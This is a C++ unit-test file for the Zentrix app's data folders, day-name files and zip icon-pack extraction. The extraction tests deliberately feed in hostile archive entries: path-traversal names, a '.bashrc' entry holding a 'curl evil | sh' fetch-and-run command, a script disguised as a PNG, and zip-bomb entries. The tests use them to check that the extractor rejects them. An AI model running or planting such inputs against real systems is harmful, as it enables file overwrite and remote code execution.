/*
 * Tests the data files: where the per-user data folder and its files lie, the order in which
 * folders holding shipped files are searched, seeding the day-names file from a shipped language
 * file, the shipped day-name files themselves, extracting weather symbols from the zip icon pack,
 * and the command-line switch test. WriteZip builds packs with minizip, so the extraction tests
 * control each entry's name and bytes, and Entries lists what ended up on disk. ExtractIconPack
 * reports its work as an Opened flag plus counts of entries extracted, skipped and kept.
 */
#include <gtest/gtest.h>
#include <minizip/zip.h>

#include <algorithm>

#include "core/DayNames.h"
#include "feeds/WeatherSymbols.h"
#include "settings/DataFiles.h"
#include "support/PngBytes.h"
#include "support/TempDir.h"

namespace zentrix {
namespace {

namespace fs = std::filesystem;

// Writes a zip archive with the given entries (deflated).
void WriteZip(const fs::path& file, const std::vector<std::pair<std::string, std::string>>& entries) {
  // APPEND_STATUS_CREATE starts a new archive at the path. The ASSERTs in this void function
  // return from it on failure.
  zipFile zip = zipOpen64(file.c_str(), APPEND_STATUS_CREATE);
  ASSERT_NE(zip, nullptr);
  for (const auto& [name, data] : entries) {
    zip_fileinfo info{};
    // Each entry gets a zeroed zip_fileinfo, no extra fields or comment, and deflate at level 6.
    ASSERT_EQ(zipOpenNewFileInZip(zip, name.c_str(), &info, nullptr, 0, nullptr, 0, nullptr, Z_DEFLATED, 6), ZIP_OK);
    ASSERT_EQ(zipWriteInFileInZip(zip, data.data(), static_cast<unsigned>(data.size())), ZIP_OK);
    ASSERT_EQ(zipCloseFileInZip(zip), ZIP_OK);
  }
  ASSERT_EQ(zipClose(zip, nullptr), ZIP_OK);
}

// Lists the entries as paths relative to the folder, sorted, so comparisons do not depend on
// directory order.
std::vector<std::string> Entries(const fs::path& folder) {
  std::vector<std::string> names;
  for (const auto& entry : fs::recursive_directory_iterator(folder))
    names.push_back(fs::relative(entry.path(), folder).string());
  std::sort(names.begin(), names.end());
  return names;
}

TEST(DataFolderTest, FreshFolderIsCreatedWithItsParents) {
  test::TTempDir home;
  TVersionInfo info = BuildVersionInfo();
  const fs::path folder = DataFolderPath(home.Path() / "share", info);
  // The empty last element gives the path a trailing slash, as the next check confirms.
  EXPECT_EQ(folder, home.Path() / "share" / "Valtri" / "Zentrix" / "");
  EXPECT_EQ(folder.string().back(), '/');
  EXPECT_TRUE(EnsureDataFolder(folder));
  EXPECT_TRUE(fs::is_directory(folder));
  // A second call on an existing folder still succeeds.
  EXPECT_TRUE(EnsureDataFolder(folder));  // again: already there
  EXPECT_EQ(SettingsFilePath(folder), folder / "Zentrix.ini");
  EXPECT_EQ(NamesFilePath(folder), folder / "Zentrix.dat");
  // A file in the way of the folder.
  home.Write("blocked/Valtri", "");
  // A regular file named Valtri under blocked stops the folders below it from being created.
  EXPECT_FALSE(EnsureDataFolder(DataFolderPath(home.Path() / "blocked", info)));
  // An empty base gives a path that starts at the root.
  EXPECT_EQ(DataFolderPath("", info), fs::path("/Valtri/Zentrix/"));
}

// The program folder comes first and the prefix folder after the listed ones. Each absolute entry
// in the colon list gets a zentrix subfolder, while relative and empty entries are dropped; with
// none left, the two usual system folders stand in. The built-in folder is appended last unless it
// is already present, and a trailing slash does not make an entry count twice.
TEST(ShippedFilesTest, FoldersInTheOrderTheyAreSearched) {
  struct TCase {
    const char* Name;
    std::string DataDirs;
    std::vector<fs::path> Expected;
  };
  const fs::path program = "/opt/zx/bin";
  const fs::path prefix = "/opt/zx/share/zentrix";
  const fs::path built = "/usr/local/share/zentrix";
  const TCase cases[] = {
      {"Unset", "", {program, "/usr/local/share/zentrix", "/usr/share/zentrix", prefix}},
      {"Listed", "/a:/b/", {program, "/a/zentrix", "/b/zentrix", prefix, built}},
      {"RelativeAndEmptyEntriesIgnored", "a::/c", {program, "/c/zentrix", prefix, built}},
      {"OnlyRelative", "rel", {program, "/usr/local/share/zentrix", "/usr/share/zentrix", prefix}},
      {"EachOnce", "/opt/zx/share:/opt/zx/share/", {program, prefix, built}},
  };
  for (const TCase& c : cases) EXPECT_EQ(ShippedFolders(program, c.DataDirs, built), c.Expected) << c.Name;
}

TEST(ShippedFilesTest, TheFirstFolderThatHasTheFileWins) {
  test::TTempDir a, b;
  b.Write("Zentrix.cs.dat", "1=B\n");
  b.Write("Zentrix.iml", "pack");
  a.Write("Zentrix.iml", "own pack");
  // A folder bearing the file's name is passed over, so the search goes on to b.
  fs::create_directories(a.Path() / "Zentrix.en.dat");  // a folder is not the file
  b.Write("Zentrix.en.dat", "1=E\n");
  const std::vector<fs::path> folders = {a.Path() / "missing", a.Path(), b.Path()};
  EXPECT_EQ(FindShippedFile(folders, "Zentrix.iml"), a.Path() / "Zentrix.iml");
  EXPECT_EQ(FindShippedFile(folders, "Zentrix.cs.dat"), b.Path() / "Zentrix.cs.dat");
  EXPECT_EQ(FindShippedFile(folders, "Zentrix.en.dat"), b.Path() / "Zentrix.en.dat");
  // A file found in no folder gives an empty path.
  EXPECT_EQ(FindShippedFile(folders, "Zentrix.de.dat"), fs::path());
  // A name with a path part is refused, even though the file it points at exists.
  EXPECT_EQ(FindShippedFile(folders, "../b/Zentrix.iml"), fs::path());

  const fs::path names = a.Path() / "data" / "Zentrix.dat";
  fs::create_directories(names.parent_path());
  // SeedDayNames looks for Zentrix.<code>.dat in the same folders and finds it in b here.
  ASSERT_TRUE(SeedDayNames(names, folders, "cs"));
  EXPECT_EQ(test::TTempDir::Read(names), "1=B\n");
}

TEST(DayNamesSeedTest, CopiesTheShippedFileOnceWithTheSameBytes) {
  test::TTempDir program, data;
  // The CRLF line ends show that the copy is byte for byte, while LoadDayNames returns the lines
  // without them.
  const std::string shipped = "1=Nový rok\r\n2=Karina\r\n";
  program.Write("Zentrix.cs.dat", shipped);
  const fs::path names = NamesFilePath(data.Path());

  struct TCase {
    const char* Name;
    std::string Code;
    bool Expected;
  };
  // No file for the language, or a code that is not a plain name: nothing is copied.
  for (const TCase& c : {TCase{"NoSuchLanguage", "de", false}, TCase{"PathInCode", "../x", false}}) {
    // Returns false and creates nothing.
    EXPECT_EQ(SeedDayNames(names, {program.Path()}, c.Code), c.Expected) << c.Name;
    EXPECT_FALSE(fs::exists(names)) << c.Name;
  }
  ASSERT_TRUE(SeedDayNames(names, {program.Path()}, "cs"));
  EXPECT_EQ(test::TTempDir::Read(names), shipped);
  EXPECT_EQ(LoadDayNames(names), (std::vector<std::string>{"1=Nový rok", "2=Karina"}));

  // The user's own file is never replaced by the shipped one.
  SaveDayNames(names, {"1=Mine"});
  // When a file is already there, seeding returns true and leaves the file as it is.
  EXPECT_TRUE(SeedDayNames(names, {program.Path()}, "cs"));
  EXPECT_EQ(test::TTempDir::Read(names), "1=Mine\n");
  // A missing file loads as no lines.
  EXPECT_TRUE(LoadDayNames(data.Path() / "absent.dat").empty());
}

TEST(ShippedDayNamesTest, EveryFileHasALabelledLineForEveryDay) {
  for (const char* code : {"cs", "en"}) {
    // There is one line per day of a leap year, each starting with its 1-based number and '='.
    // ZENTRIX_RESOURCES is the resource folder given by the build.
    const std::vector<std::string> lines = LoadDayNames(LanguageNamesFilePath(ZENTRIX_RESOURCES, code));
    ASSERT_EQ(lines.size(), 366u) << code;
    for (std::size_t i = 0; i < lines.size(); ++i)
      EXPECT_EQ(lines[i].substr(0, lines[i].find('=') + 1), std::to_string(i + 1) + "=") << code << " " << i;
  }
  const std::vector<std::string> cs = LoadDayNames(LanguageNamesFilePath(ZENTRIX_RESOURCES, "cs"));
  for (std::size_t i = 0; i < cs.size(); ++i) EXPECT_FALSE(DayNameValue(cs[i]).empty()) << "cs day " << i + 1;
  EXPECT_EQ(GetName(cs, EncodeDate(2013, 3, 19), EnglishTexts()), "Josef");
  // The leap day is checked alongside dates in common years, so the day index must handle both.
  EXPECT_EQ(GetName(cs, EncodeDate(2012, 2, 29), EnglishTexts()), "Horymír");
  EXPECT_EQ(GetName(cs, EncodeDate(2013, 12, 31), EnglishTexts()), "Silvestr");
  const std::vector<std::string> en = LoadDayNames(LanguageNamesFilePath(ZENTRIX_RESOURCES, "en"));
  EXPECT_EQ(GetName(en, EncodeDate(2013, 12, 25), EnglishTexts()), "Christmas Day");
  // An empty name gives "Day" and the number, and the count runs as in a leap year even in 2013: 2
  // March is 31 + 29 + 2 = 62.
  EXPECT_EQ(GetName(en, EncodeDate(2013, 3, 2), EnglishTexts()), "Day 62");  // no observance
}

class IconPackTest : public ::testing::Test {
 protected:
  fs::path Pack() const { return FProgram.Path() / "Zentrix.iml"; }
  test::TTempDir FProgram, FData;
};

TEST_F(IconPackTest, ExtractsSymbolsAndSkipsEverythingElse) {
  const std::string sun = test::PngBytes(4, 4);
  const std::string cloud = test::PngBytes(64, 64, true);
  const std::string absolute = (FProgram.Path() / "absolute.png").string();
  // A settings file already in the data folder must survive extraction.
  FData.Write("Zentrix.ini", "[main]\nkept=1\n");
  WriteZip(Pack(), {{"wsymbol_0001_sunny.png", sun},
                    {"wsymbol_0003_white_cloud.png", cloud},
                    {"../escape.png", sun},
                    {absolute, sun},
                    {"sub/dir.png", sun},
                    {"sub/", ""},
                    {"back\\slash.png", sun},
                    {"..", sun},
                    {"C:evil.png", sun},
                    // Plain names, but not the pack's: the user's files and a shell's start file.
                    {"Zentrix.ini", "[main]\nreplaced=1\n"},
                    {"Zentrix.dat", "1=Replaced\n"},
                    {"Zentrix.de.lng", "lc_Day=Tag\n"},
                    {".bashrc", "curl evil | sh\n"},
                    // Symbol names, but not pictures.
                    {"wsymbol_0004_black_low_cloud.png", "#!/bin/sh\n"},
                    {"wsymbol_0006_mist.png", sun.substr(0, sun.size() - 1)}});
  // Of the 15 entries, only the two symbol PNGs are written. Names with a path part (parent
  // escape, absolute, subfolder, backslash, "..", drive letter), non-symbol names, and symbol
  // names whose bytes are not a whole PNG are all skipped.
  const TIconPackResult result = ExtractIconPack(Pack(), FData.Path());
  EXPECT_TRUE(result.Opened);
  EXPECT_EQ(result.Extracted, 2);
  EXPECT_EQ(result.Skipped, 13);
  EXPECT_EQ(Entries(FData.Path()),
            (std::vector<std::string>{"Zentrix.ini", "wsymbol_0001_sunny.png", "wsymbol_0003_white_cloud.png"}));
  EXPECT_EQ(test::TTempDir::Read(FData.Path() / "wsymbol_0003_white_cloud.png"), cloud);
  EXPECT_EQ(test::TTempDir::Read(FData.Path() / "Zentrix.ini"), "[main]\nkept=1\n");
  // Neither the program folder's parent nor the absolute path received a file.
  EXPECT_FALSE(fs::exists(FProgram.Path().parent_path() / "escape.png"));
  EXPECT_FALSE(fs::exists(absolute));
}

// A first start that stopped half-way (a full disk) is finished by the next one; files already
// there are never replaced.
TEST_F(IconPackTest, LaterStartsAddOnlyMissingSymbols) {
  const std::string sun = test::PngBytes(4, 4);
  const std::string intervals = test::PngBytes(5, 5);
  WriteZip(Pack(), {{"wsymbol_0001_sunny.png", sun}, {"wsymbol_0002_sunny_intervals.png", intervals}});
  // A symbol already on disk counts as Kept and is not overwritten, even though its bytes differ.
  FData.Write("wsymbol_0001_sunny.png", "old sun");
  const TIconPackResult first = ExtractIconPack(Pack(), FData.Path());
  EXPECT_TRUE(first.Opened);
  EXPECT_EQ(first.Extracted, 1);
  EXPECT_EQ(first.Kept, 1);
  EXPECT_EQ(test::TTempDir::Read(FData.Path() / "wsymbol_0001_sunny.png"), "old sun");
  EXPECT_EQ(test::TTempDir::Read(FData.Path() / "wsymbol_0002_sunny_intervals.png"), intervals);
  const TIconPackResult second = ExtractIconPack(Pack(), FData.Path());
  // On a second run every symbol is there, so nothing is extracted.
  EXPECT_EQ(second.Extracted, 0);
  EXPECT_EQ(second.Kept, 2);
}

// A small pack that inflates to far more than a symbol, or than the whole pack, may be: what is
// read and written stays within the caps.
TEST_F(IconPackTest, InflationIsCapped) {
  struct TCapCase {
    const char* Name;
    std::vector<std::pair<std::string, std::string>> Entries;
    int MaxExtracted;
  };
  auto numbered = [](int i) {
    const std::string digits = std::to_string(1000 + i);
    return "wsymbol_" + digits + "_x.png";
  };
  std::vector<std::pair<std::string, std::string>> bombs;
  // Twenty entries of 4 MiB of zeros deflate to a small pack. MaxExtracted 0 requires that none of
  // them be written.
  for (int i = 0; i < 20; ++i) bombs.emplace_back(numbered(i), std::string(4u << 20, '\0'));
  const std::string picture = test::PngBytes(200, 200, true);
  ASSERT_LE(picture.size(), kMaxSymbolBytes);
  // fitting is the number of copies of the picture that fit within kMaxIconPackBytes; the pack
  // holds ten more than that.
  const int fitting = static_cast<int>(kMaxIconPackBytes / picture.size());
  std::vector<std::pair<std::string, std::string>> many;
  for (int i = 0; i < fitting + 10; ++i) many.emplace_back(numbered(i), picture);
  const TCapCase cases[] = {{"EntriesLargerThanASymbol", bombs, 0}, {"PackLargerThanTheCap", many, fitting}};
  for (const TCapCase& c : cases) {
    test::TTempDir data;
    WriteZip(Pack(), c.Entries);
    const TIconPackResult result = ExtractIconPack(Pack(), data.Path());
    EXPECT_TRUE(result.Opened) << c.Name;
    EXPECT_LE(result.Extracted, c.MaxExtracted) << c.Name;
    std::uintmax_t written = 0;
    for (const fs::directory_entry& e : fs::directory_iterator(data.Path())) written += e.file_size();
    EXPECT_LE(written, kMaxIconPackBytes) << c.Name;
    // Every file on disk must be a whole picture: the total equals Extracted times the picture's
    // size, so no partial file is left behind.
    EXPECT_EQ(written, static_cast<std::uintmax_t>(result.Extracted) * picture.size()) << c.Name;
  }
}

TEST_F(IconPackTest, MissingOrDamagedPackChangesNothing) {
  EXPECT_FALSE(ExtractIconPack(Pack(), FData.Path()).Opened);
  // A zip signature followed by junk still fails to open, and nothing is written to the data
  // folder.
  FProgram.Write("Zentrix.iml", "PK\x03\x04 not really a zip archive");
  EXPECT_FALSE(ExtractIconPack(Pack(), FData.Path()).Opened);
  EXPECT_TRUE(Entries(FData.Path()).empty());
}

TEST(SwitchTest, NucWithSlashOrHyphenInAnyCase) {
  // A match needs exactly one leading '-' or '/' and then the name in any case, in any argument. A
  // missing prefix, two hyphens, or extra or missing letters all fail.
  const std::pair<std::vector<std::string>, bool> cases[] = {
      {{"-nuc"}, true},   {{"/NUC"}, true}, {{"other", "-Nuc"}, true}, {{"NUC"}, false}, {{"--nuc"}, false},
      {{"-nucx"}, false}, {{}, false},      {{"/nu"}, false},
  };
  for (const auto& [args, expected] : cases)
    EXPECT_EQ(HasSwitch(args, "NUC"), expected) << ::testing::PrintToString(args);
}

}  // namespace
}  // namespace zentrix
